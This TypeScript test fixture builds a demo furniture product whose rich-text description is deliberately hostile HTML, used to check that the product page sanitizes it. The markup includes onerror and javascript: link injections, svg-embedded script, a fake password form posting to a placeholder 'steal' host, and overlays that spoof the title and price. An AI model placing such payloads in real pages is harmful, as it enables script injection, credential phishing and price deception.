// A demo product whose rich text carries hostile markup, and whose options include one sold out,
// one switched off and one hidden by the backend.
import type { DemoProduct } from './catalogue'
import type { Sku } from '../../../src/types/catalogue'

export const GUARD_PRODUCT_ID = 'prod_guard'
export const GUARD_PREFIX = 'zel_shop_a'

// Markup that must reach the screen as harmless text and pictures only.
const HOSTILE_CONTENT = [
  // Blocks that try to leave their box and lie over the pictures, the title and the price.
  '<div style="transform: translateY(-1500px); background-color: #ffffff; font-size: 40px; height: 400px">仿冒标题 ￥0.01</div>',
  '<div style="margin-top: -1200px; background-color: #ffffff; height: 300px">盖住价格的块</div>',
  '<p id="intro">这款样品用来检查图文详情的显示。</p>',
  '<img src=x onerror="window.__vnInjected = (window.__vnInjected || 0) + 1">',
  '<p><a href="javascript:window.__vnInjected = (window.__vnInjected || 0) + 1">点此领取优惠</a></p>',
  '<p><a href="java&#x09;script:window.__vnInjected = 9">再点一次</a></p>',
  '<iframe src="https://example.invalid/frame"></iframe>',
  '<svg><script>window.__vnInjected = 7</script></svg>',
  '<form action="https://example.invalid/steal"><input name="pwd" value="请输入密码"></form>',
  '<div style="position: fixed; inset: 0; z-index: 9999; color: #c00; background: url(https://example.invalid/track.png)">全屏遮罩</div>',
  '<p onclick="window.__vnInjected = 5"><a href="#care">查看保养说明</a></p>',
  '<div id="app" class="van-overlay">借用应用样式的内容</div>',
  '<table><tr><th>尺寸</th><th>重量</th><th>材质</th><th>产地</th><th>保修</th><th>包装</th></tr>',
  '<tr><td>120 × 80 × 40 cm</td><td>12 kg</td><td>实木</td><td>浙江</td><td>两年</td><td>纸箱</td></tr></table>',
  '<h4 id="care">保养说明</h4><p>请用干布擦拭，避免暴晒。</p>',
].join('')

export function guardProduct(): DemoProduct {
  const sku = (i: number, colour: string, stock: number, disabled = false): Sku => ({
    _id: `sku_guard_${i}`,
    sku_name: colour,
    sku_name_arr: [colour],
    image: '',
    price: 88,
    market_price: 128,
    stock,
    disabled,
  })
  const skus = [sku(1, '原木色', 6), sku(2, '胡桃色', 0), sku(3, '白橡色', 9, true), sku(4, '黑檀色', 4)]
  return {
    _id: GUARD_PRODUCT_ID,
    prefix: GUARD_PREFIX,
    title: '实木小边几（图文详情示例）',
    title2: '样品',
    thumb: '/static/products/p01.svg',
    images: ['/static/products/p01.svg'],
    price: 88,
    market_price: 128,
    sales: 3,
    stock: 19,
    look_num: 0,
    goods_tags: [],
    attribute: '',
    sku_list: skus,
    // "黑檀色" is in stock but switched off by the backend.
    spec_list: [
      {
        name: '颜色',
        list: [{ name: '原木色' }, { name: '胡桃色' }, { name: '白橡色' }, { name: '黑檀色', ishow: false } as { name: string }],
      },
    ],
    type: 0,
    cate_name: '家居',
    first_cate_name: 'cate_home',
    rating_ratio: 0,
    rating_count: 0,
    good_rating_count: 0,
    content_images: '',
    content: HOSTILE_CONTENT,
    article: [],
    skuData: true,
    freight_template: '',
    is_hot: 0,
    certif: '',
    _add_time: Date.UTC(2024, 5, 1),
  }
}
